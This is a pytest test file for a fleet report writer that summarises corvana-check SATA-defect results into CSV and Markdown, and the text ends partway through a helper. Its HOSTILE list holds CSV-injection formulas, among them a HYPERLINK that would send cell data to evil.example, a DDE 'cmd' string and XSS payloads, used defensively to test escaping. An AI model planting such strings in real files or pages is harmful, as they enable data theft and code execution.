"""The report writer of the installed collection corvana.fleet (fleet/fleet_report.py) on results
as Ansible registers them, for the cases the playbook test does not make: output around the JSON,
JSON that is not corvana-check's or of another format version, fields it does not know, a host
without a result, which statuses fail the run, what the summary asks of each warning host, cells
that need quoting, the growth of CRC counts since the previous run, and a folder of outputs."""
from __future__ import annotations

import csv
import html
import json
import pathlib
import re

import pytest

from harness.expected import MOVE, NOT_RECOMMENDED
from harness.check_json import valid_report
from harness.fleet_playbook import installed_collection
from harness.places import project_version

# The report writer as the collection ships it, with the product's names written beside it.
fleet_report = installed_collection().import_report_writer()

Z68 = {
    "vendor": "8086",
    "device": "1c22",
    "sixSeries": True,
    "revision": 4,
    "affectedRevision": True,
    "stepping": "B2",
    "lpcDevice": "1c44",
    "model": "Z68",
    "modelName": "Z68 Express Chipset LPC Controller",
    "sataPorts": 6,
    "sata6GbpsPorts": 2,
}
H61 = {
    **Z68,
    "lpcDevice": "1c5c",
    "model": "H61",
    "modelName": "H61 Express Chipset LPC Controller",
    "sataPorts": 4,
    "sata6GbpsPorts": 0,
}


NO_DRIVE = {
    "drive": None,
    "linkSpeed": None,
    "driveMaxSpeed": None,
    "crcErrors": None,
    "speedDowns": None,
    "defectSigns": [],
    "smart": None,
}


def ports_with(*present: int) -> list[dict]:
    return [
        {"port": p, "kind": "SATA 3.0" if p <= 2 else "SATA 2.0", "device": p in present, **NO_DRIVE}
        for p in range(1, 7)
    ]


WARNING = {
    "format": "corvana-check",
    "version": 1,
    "programVersion": "1.0.1",
    "host": "pc-1",
    "time": "2026-12-16T09:30:00Z",
    "source": "Vornak driver",
    "status": "warning",
    "exitCode": 1,
    "chipset": Z68,
    "ports": ports_with(3, 6),
    "driveNotes": [],
    "verdict": MOVE,
    "note": None,
    "advice": None,
    "problem": None,
}
NOT_AFFECTED = {
    **WARNING,
    "status": "not-affected",
    "exitCode": 0,
    "chipset": {**Z68, "revision": 5, "affectedRevision": False, "stepping": "B3"},
    "ports": [],
    "verdict": None,
}
NO_DEVICE = {
    **WARNING,
    "ports": ports_with(),
    "verdict": NOT_RECOMMENDED,
    "advice": "no device shows on the chipset's SATA ports, so there is nothing to move; connect drives to the "
    "unaffected ports 1 and 2 first",
}
TO_PORTS_1_2 = "move the device on port 5 to one of the free unaffected ports 1 and 2"
H61_WARNING = {
    **WARNING,
    "chipset": H61,
    "ports": ports_with(5),
    "advice": TO_PORTS_1_2 + " (ports 1 and 2 run at 3 Gb/s on the H61, but are not affected)",
}
# No output of corvana-check has this: older versions said so of an input that showed no chipset.
NOT_AFFECTED_WITHOUT_EVIDENCE = {
    **NOT_AFFECTED,
    "chipset": {key: None for key in Z68},
    "problem": "the dump has no device 00:1f.3",
}


# What corvana-check says of a board without 00:1f.3 whose functions are none of a 6 Series PCH.
AMD = {
    **NOT_AFFECTED,
    "chipset": {**{key: None for key in Z68}, "sixSeries": False},
    "problem": "the dump has no device 00:1f.3; none of the 3 functions shown on bus 0 is of an Intel 6 Series PCH",
}


@pytest.mark.parametrize(
    "report",
    [WARNING, NOT_AFFECTED, NO_DEVICE, H61_WARNING, NOT_AFFECTED_WITHOUT_EVIDENCE, AMD],
    ids=["warning", "not-affected", "no-device", "h61", "not-affected-without-evidence", "amd"],
)
def test_the_objects_here_are_what_corvana_check_writes(report):
    valid_report(json.dumps(report))


def ran(stdout: str, rc: int, stderr: str = "") -> dict:
    """What the command modules register for a program that ran."""
    return {"changed": False, "rc": rc, "stdout": stdout, "stderr": stderr, "msg": "non-zero return code" if rc else ""}


def report(tmp_path: pathlib.Path, hosts: list[dict], *options: str) -> tuple[int, list[dict], str]:
    results = tmp_path / "results.json"
    results.write_text(json.dumps({"hosts": hosts}))
    code = fleet_report.main(
        [str(results), "--csv", str(tmp_path / "fleet.csv"), "--markdown", str(tmp_path / "fleet.md"), *options]
    )
    with (tmp_path / "fleet.csv").open(newline="", encoding="utf-8") as table:
        rows = list(csv.DictReader(table))
    return code, rows, (tmp_path / "fleet.md").read_text(encoding="utf-8")


# case | a format version this report does not read | the problem its row shows
OTHER_VERSIONS = [
    (
        "json-of-another-version",
        2,
        "corvana-check wrote its JSON in format version 2; this report reads version 1 only: use the fleet_report.py "
        "of that corvana-check",
    ),
    (
        "version-not-a-number",
        "1.1",
        "corvana-check wrote its JSON in format version '1.1'; this report reads version 1 only: use the "
        "fleet_report.py of that corvana-check",
    ),
]
# case | the host's registered result | expected status, ports and problem of its row
RESULTS = [
    pytest.param(
        ran("Authorized use only\n" + json.dumps(WARNING), 1), ("warning", "3 6", ""), id="banner-before-json"
    ),
    pytest.param(
        ran(json.dumps({"format": "other-tool", "version": 1, "status": "ok"}), 0),
        ("no-report", "", "no corvana-check JSON (exit code 0)"),
        id="json-of-another-program",
    ),
    *(
        pytest.param(ran(json.dumps({**WARNING, "version": version}), 1), ("no-report", "", problem), id=case)
        for case, version, problem in OTHER_VERSIONS
    ),
    pytest.param(
        ran(json.dumps({**WARNING, "status": "broken"}), 1),
        ("no-report", "", "corvana-check gave an unknown status: 'broken'"),
        id="unknown-status",
    ),
    pytest.param(
        ran('{"format": "corvana-check", "vers', 2, "Segmentation fault\n"),
        ("no-report", "", "no corvana-check JSON (exit code 2): Segmentation fault"),
        id="cut-off-json",
    ),
    pytest.param(
        ran("", 64, "corvana-check: unknown argument: --lspic\nUsage: corvana-check\n"),
        ("no-report", "", "no corvana-check JSON (exit code 64): corvana-check: unknown argument: --lspic"),
        id="usage-error",
    ),
    pytest.param(
        {"changed": False, "skipped": True, "skip_reason": "Conditional result was False"},
        ("no-report", "", "corvana-check was not run: Conditional result was False"),
        id="skipped",
    ),
    pytest.param(
        {"unreachable": True, "changed": False, "msg": "ntlm: the specified credentials were rejected"},
        ("unreachable", "", "not reached: ntlm: the specified credentials were rejected"),
        id="unreachable-windows-host",
    ),
    pytest.param(
        {"unreachable": True, "msg": ""},
        ("unreachable", "", "not reached: no reason given"),
        id="unreachable-without-reason",
    ),
    pytest.param(None, ("no-report", "", "the playbook has no result for this host"), id="no-result"),
]


@pytest.mark.parametrize("result, expected", RESULTS)
def test_row_of_a_result(tmp_path, result, expected):
    _, rows, _ = report(tmp_path, [{"host": "pc-1", "platform": "windows", "result": result}])
    assert [(r["host"], r["status"], r["ports"], r["problem"]) for r in rows] == [("pc-1", *expected)]


def test_could_not_check_keeps_the_chipset_and_the_problem_and_no_ports(tmp_path):
    could_not = {
        **WARNING,
        "status": "could-not-check",
        "exitCode": 2,
        "ports": [],
        "verdict": None,
        "problem": "the dump holds no bytes at offset 0x90 of 00:1f.2",
    }
    _, rows, _ = report(tmp_path, [{"host": "pc-1", "platform": "linux", "result": ran(json.dumps(could_not), 2)}])
    assert rows == [
        {
            "host": "pc-1",
            "status": "could-not-check",
            "chipset": "8086:1c22",
            "model": "Z68",
            "revision": "04",
            "ports": "",
            "drives": "",
            "verdict": "",
            "problem": "the dump holds no bytes at offset 0x90 of 00:1f.2",
        }
    ]


def test_fields_it_does_not_know_are_ignored(tmp_path):
    later = {
        **WARNING,
        "firmware": {"vendor": "x"},
        "chipset": {**H61, "lanes": 4},
        "ports": [{**port, "speed": "3 Gb/s"} for port in ports_with(3, 6)],
    }
    _, rows, _ = report(tmp_path, [{"host": "pc-1", "platform": "linux", "result": ran(json.dumps(later), 1)}])
    assert rows == [
        {
            "host": "pc-1",
            "status": "warning",
            "chipset": "8086:1c22",
            "model": "H61",
            "revision": "04",
            "ports": "3 6",
            "drives": "",
            "verdict": MOVE,
            "problem": "",
        }
    ]


def test_summary_gives_each_warning_host_the_advice_of_its_check(tmp_path):
    z68 = {**WARNING, "ports": ports_with(5), "advice": TO_PORTS_1_2}
    hosts = [
        {"host": "pc-z68-a", "platform": "windows", "result": ran(json.dumps(z68), 1)},
        {"host": "pc-empty", "platform": "windows", "result": ran(json.dumps(NO_DEVICE), 1)},
        {"host": "pc-h61", "platform": "linux", "result": ran(json.dumps(H61_WARNING), 1)},
        {"host": "pc-z68-b", "platform": "linux", "result": ran(json.dumps(z68), 1)},
        # An older corvana-check gives no advice: its verdict stands for it.
        {"host": "pc-older", "platform": "linux", "result": ran(json.dumps(WARNING), 1)},
        {"host": "pc-fine", "platform": "linux", "result": ran(json.dumps(NOT_AFFECTED), 0)},
    ]
    _, rows, markdown = report(tmp_path, hosts)
    assert [(r["host"], r["model"], r["ports"]) for r in rows] == [
        ("pc-empty", "Z68", "none"),
        ("pc-h61", "H61", "5"),
        ("pc-older", "Z68", "3 6"),
        ("pc-z68-a", "Z68", "5"),
        ("pc-z68-b", "Z68", "5"),
        ("pc-fine", "Z68", ""),
    ]
    advice = [line for line in markdown.splitlines() if line.startswith("  - ")]
    assert advice == [
        f"  - pc-empty: {NO_DEVICE['advice']}",
        f"  - pc-h61: {H61_WARNING['advice']}",
        f"  - pc-older: {MOVE}",
        f"  - pc-z68-a, pc-z68-b: {TO_PORTS_1_2}",
    ], markdown
    assert "add-in" not in markdown, "no host here needs an add-in controller: ports 1 and 2 are free on each"


def test_not_affected_without_a_chipset_to_judge_by_is_never_green(tmp_path):
    hosts = [
        {"host": "pc-empty-dump", "platform": "linux", "result": ran(json.dumps(NOT_AFFECTED_WITHOUT_EVIDENCE), 0)},
        {"host": "pc-fixed", "platform": "linux", "result": ran(json.dumps(NOT_AFFECTED), 0)},
        {"host": "pc-amd", "platform": "linux", "result": ran(json.dumps(AMD), 0)},
    ]
    code, rows, _ = report(tmp_path, hosts)
    assert [(r["host"], r["status"], r["problem"]) for r in rows] == [
        (
            "pc-empty-dump",
            "could-not-check",
            "corvana-check said not affected but showed no chipset to judge by: the dump has no device 00:1f.3",
        ),
        ("pc-amd", "not-affected", AMD["problem"]),
        ("pc-fixed", "not-affected", ""),
    ]
    assert code == 1, "a host that could not be checked fails the run"


def drive_on(port: dict, model: str, serial: str, device: str, crc: int | None, signs: list[str], **fields) -> dict:
    """The port with a drive as corvana-check on Linux names it."""
    drive = {"device": device, "kind": "disk", "model": model, "serial": serial, "capacityBytes": 10**12}
    speeds = {"linkSpeed": "3.0 Gb/s", "driveMaxSpeed": "6.0 Gb/s", "speedDowns": 0}
    smart = "read" if crc is not None else None
    return {**port, "drive": drive, **speeds, "crcErrors": crc, "defectSigns": signs, "smart": smart, **fields}


def with_drives(report: dict, drives: dict[int, dict]) -> dict:
    ports = [drive_on(port, **drives[port["port"]]) if port["port"] in drives else port for port in report["ports"]]
    return {**report, "ports": ports}


# Three warning hosts: one whose port 3 drive counted CRC errors and whose port 6 drive runs slowed
# down, one with clean drives, one whose drive's count is unknown (no smartctl there).
WITH_SIGNS = with_drives(
    WARNING,
    {
        3: dict(model="WDC WD10EZEX", serial="WD-1", device="/dev/sda", crc=27, signs=["crc-errors"]),
        6: dict(
            model="ST2000VN004",
            serial="Z52",
            device="/dev/sdc",
            crc=0,
            signs=["slow-link", "speed-downs"],
            linkSpeed="1.5 Gb/s",
            speedDowns=2,
        ),
    },
)
CLEAN = with_drives(WARNING, {3: dict(model="Samsung SSD 860", serial="S3Z", device="/dev/sdb", crc=0, signs=[])})
UNKNOWN = with_drives(WARNING, {6: dict(model="HGST", serial="V6G", device="/dev/sdd", crc=None, signs=[])})


@pytest.mark.parametrize("report", [WITH_SIGNS, CLEAN, UNKNOWN], ids=["signs", "clean", "unknown"])
def test_the_objects_with_drives_are_what_corvana_check_writes(report):
    valid_report(json.dumps(report))


def test_hosts_with_signs_come_first_with_their_drives(tmp_path):
    hosts = [
        {"host": "aa-clean", "platform": "linux", "result": ran(json.dumps(CLEAN), 1)},
        {"host": "bb-gone", "platform": "linux", "result": {"unreachable": True, "msg": "timed out"}},
        {"host": "mm-unknown", "platform": "linux", "result": ran(json.dumps(UNKNOWN), 1)},
        {"host": "zz-signs", "platform": "linux", "result": ran(json.dumps(WITH_SIGNS), 1)},
        {"host": "pc-windows", "platform": "windows", "result": ran(json.dumps(WARNING), 1)},
    ]
    _, rows, markdown = report(tmp_path, hosts)
    assert [(r["host"], r["drives"]) for r in rows] == [
        (
            "zz-signs",
            "port 3: WDC WD10EZEX (WD-1, /dev/sda): CRC errors (27); "
            "port 6: ST2000VN004 (Z52, /dev/sdc): slow link (1.5 Gb/s), speed-downs (2)",
        ),
        ("aa-clean", "port 3: Samsung SSD 860 (S3Z, /dev/sdb): no signs"),
        ("mm-unknown", "port 6: HGST (V6G, /dev/sdd): no signs seen (CRC errors unknown)"),
        ("pc-windows", ""),  # no drives named
        ("bb-gone", ""),
    ]
    bullets = [line for line in markdown.splitlines() if line.startswith("- ")]
    assert bullets[0].startswith("- **signs of the defect** (1): "), markdown
    assert bullets[0].endswith("back up these drives now, then move them: zz-signs"), markdown
    assert "| zz-signs | warning |" in markdown


def test_drives_on_sata3_ports_are_not_at_risk(tmp_path):
    on_port_1 = with_drives(
        {**WARNING, "ports": ports_with(1, 3)},
        {1: dict(model="CT500MX500", serial="19", device="/dev/sdb", crc=3, signs=[])},
    )
    _, rows, markdown = report(
        tmp_path, [{"host": "pc-1", "platform": "linux", "result": ran(json.dumps(on_port_1), 1)}]
    )
    assert rows[0]["drives"] == ""
    assert "signs of the defect" not in markdown


HOSTS = [
    {"host": "pc-warn", "platform": "linux", "result": ran(json.dumps(WARNING), 1)},
    {"host": "pc-fine", "platform": "linux", "result": ran(json.dumps(NOT_AFFECTED), 0)},
    {"host": "pc-gone", "platform": "linux", "result": {"unreachable": True, "msg": "timed out"}},
]


# --fail-on | exit code for a warning, a not-affected and an unreachable host
FAIL_ON = [
    pytest.param([], 1, id="default"),
    pytest.param(["--fail-on", ""], 0, id="never"),
    pytest.param(["--fail-on", "unreachable"], 1, id="unreachable"),
    pytest.param(["--fail-on", "could-not-check,no-report"], 0, id="statuses-not-present"),
    pytest.param(["--fail-on", "ok, not-affected"], 1, id="even-nothing-to-do"),
    pytest.param(["--fail-on", "warnings"], 2, id="unknown-status"),
]


@pytest.mark.parametrize("options, code", FAIL_ON)
def test_fail_on_decides_the_exit_code(tmp_path, options, code):
    results = tmp_path / "results.json"
    results.write_text(json.dumps({"hosts": HOSTS}))
    got = fleet_report.main(
        [str(results), "--csv", str(tmp_path / "f.csv"), "--markdown", str(tmp_path / "f.md"), *options]
    )
    assert got == code, f"exit code {got} with {options}, expected {code}"
    if code != 2:
        assert (tmp_path / "f.csv").read_text().count("\n") == 4, "the report is written whatever the exit code"


def test_cells_with_commas_quotes_and_pipes_survive_both_files(tmp_path):
    problem = 'cannot open "C:\\Program Files\\Corvana\\corvana-check.exe", access denied | retry'
    _, rows, markdown = report(
        tmp_path, [{"host": "pc-1", "platform": "windows", "result": ran("", 5, problem + "\n")}]
    )
    assert rows[0]["problem"] == f"no corvana-check JSON (exit code 5): {problem}"
    line = next(row for row in markdown.splitlines() if row.startswith("| pc-1 |"))
    cells = [c.strip() for c in line.replace("\\|", "\x00").strip("|").split("|")]
    assert len(cells) == len(fleet_report.HEADINGS), f"the Markdown row splits into {cells}"
    assert cells[-1].replace("\x00", "|").replace("\\\\", "\\") == rows[0]["problem"]


def test_results_that_cannot_be_read_give_exit_code_2_and_no_report(tmp_path, capsys):
    results = tmp_path / "results.json"
    results.write_text('{"hosts": 3}')
    code = fleet_report.main([str(results), "--csv", str(tmp_path / "f.csv"), "--markdown", str(tmp_path / "f.md")])
    assert code == 2
    assert not (tmp_path / "f.csv").exists()
    assert "cannot read" in capsys.readouterr().err


# ---- one bad host, stale reports, cells a host chose ------------------------------------------------

GOOD_ROW = ("pc-good", "warning", "8086:1c22", "Z68", "04", "3 6", "", MOVE, "")
# case | the bad host's entry in the results | its expected row (host, status, chipset, model,
# revision, ports, drives, verdict, problem) or, for a problem only its beginning
BAD_HOSTS = [
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "verdict": 5}), 1)},
        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "3 6", "", "", ""),
        id="verdict-a-number",
    ),
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "verdict": ["a", "b"], "problem": {"x": 1}}), 1)},
        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "3 6", "", "", ""),
        id="verdict-a-list-problem-an-object",
    ),
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "chipset": "Z68"}), 1)},
        ("pc-bad", "warning", "", "", "", "3 6", "", MOVE, ""),
        id="chipset-a-string",
    ),
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "chipset": {**Z68, "vendor": 32902, "model": 7}}), 1)},
        ("pc-bad", "warning", "", "", "04", "3 6", "", MOVE, ""),
        id="chipset-fields-numbers",
    ),
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "ports": [3, None, "x"]}), 1)},
        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "", "", MOVE, ""),
        id="ports-not-objects",
    ),
    pytest.param(
        {"host": "pc-bad", "result": ran(json.dumps({**WARNING, "ports": "3 6"}), 1)},
        ("pc-bad", "warning", "8086:1c22", "Z68", "04", "", "", MOVE, ""),
        id="ports-a-string",
    ),
    pytest.param(
        ["pc-bad"],
        ("?", "no-report", "", "", "", "", "", "", "its result cannot be read: "),
        id="entry-not-an-object",
    ),
]


@pytest.mark.parametrize("bad, expected", BAD_HOSTS)
def test_one_bad_host_gets_its_row_and_the_others_are_reported(tmp_path, bad, expected):
    good = {"host": "pc-good", "platform": "linux", "result": ran(json.dumps(WARNING), 1)}
    code, rows, markdown = report(tmp_path, [bad, good])
    assert code == 1
    got = {row["host"]: tuple(row.values()) for row in rows}
    assert got["pc-good"] == GOOD_ROW
    bad_row = got[expected[0]]
    assert bad_row[:-1] == expected[:-1] and bad_row[-1].startswith(expected[-1]), bad_row
    table = [line for line in markdown.splitlines() if line.startswith("| pc-") or line.startswith("| ?")]
    assert len(table) == 2, markdown


@pytest.mark.parametrize("results", ['{"hosts": 3}', "{not json", '{"hosts": {"pc-1": 1}}'])
def test_no_earlier_report_is_left_to_pass_for_this_one(tmp_path, results):
    csv_file, markdown_file = tmp_path / "f.csv", tmp_path / "f.md"
    csv_file.write_text("host,status\npc-1,ok\n")
    markdown_file.write_text("# Corvana fleet check\n\n1 hosts: 1 ok\n")
    (tmp_path / "results.json").write_text(results)
    code = fleet_report.main([str(tmp_path / "results.json"), "--csv", str(csv_file), "--markdown", str(markdown_file)])
    assert code == 2
    assert not csv_file.exists() and not markdown_file.exists(), "an earlier report is left in place"
    assert sorted(p.name for p in tmp_path.iterdir()) == ["results.json"]


# Texts a host can put into its row (its name, or what its program printed), which a spreadsheet
# would run as a formula or a Markdown viewer would show as markup, a link or HTML.
HOSTILE = [
    '=HYPERLINK("http://evil.example/?"&A1,"update")',
    "+1+cmd|' /C calc'!A0",
    "-2+3",
    "@SUM(A1:A9)",
    "\tTAB",
    '<img src=x onerror="alert(1)"><script>alert(2)</script>',
    "[click here](http://evil.example) ![x](http://evil.example/x.png)",
    "**bold** _under_ `code` ~~gone~~ | split \\| &amp; &#60;b&#62;",
]
FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")


def markdown_text(cell: str) -> str:
    """The text a CommonMark viewer shows for a cell's source: backslash escapes of ASCII
    punctuation and entities resolved."""
    unescaped = re.sub(r"\\([!-/:-@\[-`{-~])", lambda m: "\x00" + m.group(1), cell)
    return html.unescape(unescaped).replace("\x00", "")


@pytest.mark.parametrize("text", HOSTILE)
def test_cells_a_host_chose_stay_text_in_both_files(tmp_path, text):
    hosts = [{"host": text, "platform": "windows", "result": ran("", 5, text + "\n")}]
    _, rows, markdown = report(tmp_path, hosts)
    problem = f"no corvana-check JSON (exit code 5): {text.strip()}"
    # The spreadsheet's cells: those that would start a formula start with ' instead.
    shown_host = ("'" + text) if text.startswith(FORMULA_STARTS) else text
    assert (rows[0]["host"], rows[0]["problem"]) == (shown_host, problem)
    # The Markdown row: no HTML tag can start anywhere, each character of markup is escaped, and
    # what a viewer shows is the text itself.
    line = next(line for line in markdown.splitlines() if line.startswith("| ") and "no corvana-check JSON" in line)
    assert "<" not in line and ">" not in line, line
    cells = re.split(r"(?<!\\)\|", line.strip())[1:-1]
    assert len(cells) == len(fleet_report.HEADINGS), f"the row splits into {cells}"
    for cell in cells:
        unescaped_markup = re.findall(r"(?<!\\)(?:\\\\)*[*_`\[\]!~]", cell)
        assert unescaped_markup == [], f"markup left in {cell!r}"
    assert markdown_text(cells[0].strip()) == text.strip()
    assert markdown_text(cells[-1].strip()) == problem


# Folders every local user may write into: a dump there could be anyone's.
SHARED_FOLDERS = ("/tmp/", "/var/tmp/", "/dev/shm/")


def test_the_example_inventory_points_at_no_file_in_a_folder_everyone_may_write():
    example = (pathlib.Path(fleet_report.__file__).parent / "inventory.example.ini").read_text()
    # Every path the example gives a variable, commented out or not.
    paths = re.findall(r"\b\w+=\"?(/[^\s\"]*)", example)
    assert paths, "the example gives no paths"
    shared = [path for path in paths if path.startswith(SHARED_FOLDERS)]
    assert shared == [], f"the example points at files in folders every user may write: {shared}"


# ---- growth of the CRC counts since the previous run ------------------------------------------------

DISK = dict(model="WDC WD10EZEX", device="/dev/sda")
DISK_NAME = "port 3: WDC WD10EZEX (WD-1, /dev/sda)"


def disk(serial: str = "WD-1", crc: int | None = 27) -> dict:
    """A warning host with one drive, on the affected port 3, with its CRC count and that sign."""
    return with_drives(WARNING, {3: dict(**DISK, serial=serial, crc=crc, signs=["crc-errors"] if crc else [])})


def previous_report(*hosts: tuple[str, dict | None]) -> dict:
    """The playbook's corvana-fleet.json of an earlier run: (host, its corvana-check object or None
    for an unreachable host)."""
    entries = [
        {
            "host": host,
            "platform": "linux",
            "result": ran(json.dumps(check), check["exitCode"]) if check else {"unreachable": True, "msg": "timed out"},
        }
        for host, check in hosts
    ]
    return {"format": "corvana-fleet", "version": 1, "hosts": entries}


GROWTH_ADVICE = (
    "the interface CRC errors of drives on the SATA 2.0 ports grew since the previous run: the defect is at "
    "work now; back up these drives now, then move them"
)
IGNORED = "it was ignored, so no growth is shown."

# case | the previous report (its JSON, or a text for a damaged file, or None for none) | pc-a's check
# now | what its drives cell says | its growth in the summary ("" none) | the hosts the summary
# calls new | the note on the previous report ({path} for its path)
GROWTH = [
    pytest.param(
        previous_report(("pc-b", disk("Z9", 0))),
        disk(),
        f"{DISK_NAME}: CRC errors (27), new host: no earlier CRC count",
        "",
        ("pc-a",),
        "Compared with the previous run's report {path}.",
        id="new-host",
    ),
    pytest.param(
        previous_report(("pc-a", disk(crc=22))),
        disk(),
        f"{DISK_NAME}: CRC errors (27), CRC errors grew by 5 since the previous run (22 to 27)",
        "pc-a (port 3: +5)",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="grew-by-5",
    ),
    pytest.param(
        previous_report(("pc-a", disk(crc=0))),
        disk(crc=1),
        f"{DISK_NAME}: CRC errors (1), CRC errors grew by 1 since the previous run (0 to 1)",
        "pc-a (port 3: +1)",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="first-error",
    ),
    pytest.param(
        previous_report(("pc-a", disk())),
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="unchanged",
    ),
    pytest.param(
        previous_report(("pc-a", disk("Z52", 3))),
        disk(),
        f"{DISK_NAME}: CRC errors (27), drive swapped since the previous run (was Z52)",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="swapped-drive",
    ),
    pytest.param(
        previous_report(("pc-a", disk(crc=40))),
        disk(crc=3),
        f"{DISK_NAME}: CRC errors (3), CRC count went down since the previous run (40 to 3): a new drive, not growth",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="count-went-down",
    ),
    pytest.param(
        previous_report(("pc-a", disk(crc=None))),
        disk(),
        f"{DISK_NAME}: CRC errors (27), no earlier CRC count (unknown in the previous run)",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="previous-count-unknown",
    ),
    pytest.param(
        previous_report(("pc-a", disk(crc=20))),
        disk(crc=None),
        f"{DISK_NAME}: no signs seen (CRC errors unknown)",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="count-unknown-now",
    ),
    pytest.param(
        previous_report(("pc-a", None)),
        disk(),
        f"{DISK_NAME}: CRC errors (27), no earlier CRC count (the host gave no check in the previous run)",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="previous-unreachable",
    ),
    pytest.param(
        previous_report(("pc-a", WARNING)),
        disk(),
        f"{DISK_NAME}: CRC errors (27), no drive on this port in the previous run",
        "",
        ("pc-b",),
        "Compared with the previous run's report {path}.",
        id="no-drive-there-before",
    ),
    pytest.param(
        None,
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        (),
        "No previous run's report to compare with: {path} does not exist.",
        id="previous-missing",
    ),
    pytest.param(
        '{"format": "corvana-fleet", "version": 1, "hosts": [{"host": "pc-a", "res',
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        (),
        "The previous run's report {path} cannot be read (Unterminated string starting at: line 1 column 70 "
        "(char 69)); " + IGNORED,
        id="previous-damaged",
    ),
    pytest.param(
        {**previous_report(("pc-a", disk(crc=22))), "version": 2},
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        (),
        "The previous run's report {path} is of another format ('corvana-fleet' version 2; this report reads "
        "corvana-fleet version 1); " + IGNORED,
        id="previous-of-another-version",
    ),
    pytest.param(
        {"hosts": previous_report(("pc-a", disk(crc=22)))["hosts"]},
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        (),
        "The previous run's report {path} is of another format (None version None; this report reads "
        "corvana-fleet version 1); " + IGNORED,
        id="previous-without-a-format",
    ),
    pytest.param(
        {"format": "corvana-fleet", "version": 1, "hosts": "pc-a"},
        disk(),
        f"{DISK_NAME}: CRC errors (27)",
        "",
        (),
        "The previous run's report {path} cannot be read (it lists no hosts); " + IGNORED,
        id="previous-hosts-not-a-list",
    ),
]


@pytest.mark.parametrize("earlier, now, drives, growth, new_hosts, note", GROWTH)
def test_growth_since_the_previous_run(tmp_path, capsys, earlier, now, drives, growth, new_hosts, note):
    previous = tmp_path / "corvana-fleet-previous.json"
    if earlier is not None:
        previous.write_text(earlier if isinstance(earlier, str) else json.dumps(earlier))
    # pc-b: a host with no drives, whose row stays as it is.
    hosts = [
        {"host": "pc-b", "platform": "linux", "result": ran(json.dumps(WARNING), 1)},
        {"host": "pc-a", "platform": "linux", "result": ran(json.dumps(now), now["exitCode"])},
    ]
    code, rows, markdown = report(tmp_path, hosts, "--previous", str(previous), "--fail-on", "could-not-check")
    # What the previous report holds never makes a run fail, nor keeps the report from being written.
    assert code == 0
    assert [row["host"] for row in rows] == ["pc-a", "pc-b"]
    assert [row["drives"] for row in rows] == [drives, ""]
    lines = markdown.splitlines()
    said = note.format(path=previous)
    assert said in [markdown_text(line) for line in lines], markdown
    assert said in capsys.readouterr().out.splitlines()
    grew = [line for line in lines if line.startswith("- **CRC errors grew**")]
    assert grew == ([f"- **CRC errors grew** (1): {GROWTH_ADVICE}: {growth}"] if growth else []), markdown
    new = [line for line in lines if line.startswith("- **new hosts**")]
    expected = f"- **new hosts** ({len(new_hosts)}): not in the previous run's report: {', '.join(new_hosts)}"
    assert new == ([expected] if new_hosts else []), markdown


def two_drives(crc3: int, crc6: int) -> dict:
    return with_drives(
        WARNING,
        {
            3: dict(**DISK, serial="WD-1", crc=crc3, signs=["crc-errors"]),
            6: dict(model="ST2000VN004", serial="Z52", device="/dev/sdc", crc=crc6, signs=["crc-errors"]),
        },
    )


def test_hosts_whose_counts_grew_come_before_those_with_signs_and_the_rest(tmp_path):
    now = {
        "aa-signs": disk(crc=27),
        "bb-clean": WARNING,
        "dd-fine": NOT_AFFECTED,
        "yy-grew": disk(crc=28),
        "zz-grew": two_drives(12, 9),
    }
    before = {"aa-signs": disk(crc=27), "bb-clean": WARNING, "yy-grew": disk(crc=27), "zz-grew": two_drives(10, 5)}
    (tmp_path / "previous.json").write_text(json.dumps(previous_report(*before.items(), ("cc-down", None))))
    hosts = [{"host": h, "platform": "linux", "result": ran(json.dumps(c), c["exitCode"])} for h, c in now.items()]
    hosts.append({"host": "cc-down", "platform": "linux", "result": {"unreachable": True, "msg": "timed out"}})
    code, rows, markdown = report(tmp_path, hosts, "--previous", str(tmp_path / "previous.json"))
    assert code == 1
    assert [(r["host"], r["status"]) for r in rows] == [
        ("yy-grew", "warning"),
        ("zz-grew", "warning"),
        ("aa-signs", "warning"),
        ("bb-clean", "warning"),
        ("cc-down", "unreachable"),
        ("dd-fine", "not-affected"),
    ]
    assert rows[1]["drives"] == (
        f"{DISK_NAME}: CRC errors (12), CRC errors grew by 2 since the previous run (10 to 12); "
        "port 6: ST2000VN004 (Z52, /dev/sdc): CRC errors (9), CRC errors grew by 4 since the previous run (5 to 9)"
    )
    bullets = [line for line in markdown.splitlines() if line.startswith("- ")]
    assert (
        bullets[0]
        == f"- **CRC errors grew** (2): {GROWTH_ADVICE}: yy-grew (port 3: +1), zz-grew (port 3: +2, port 6: +4)"
    )
    assert bullets[1].endswith(": yy-grew, zz-grew, aa-signs"), bullets
    assert "- **new hosts** (1): not in the previous run's report: dd-fine" in bullets
    table = [line.split(" | ")[0].removeprefix("| ") for line in markdown.splitlines() if line.startswith("| ")]
    assert table[1:] == [r["host"] for r in rows]


# ---- a folder of corvana-check outputs ---------------------------------------------------------------


def folder_report(tmp_path: pathlib.Path, folder: pathlib.Path, name: str, *options: str):
    out = tmp_path / name
    out.mkdir()
    code = fleet_report.main(
        [
            str(folder),
            "--csv",
            str(out / "f.csv"),
            "--markdown",
            str(out / "f.md"),
            "--json",
            str(out / "f.json"),
            *options,
        ]
    )
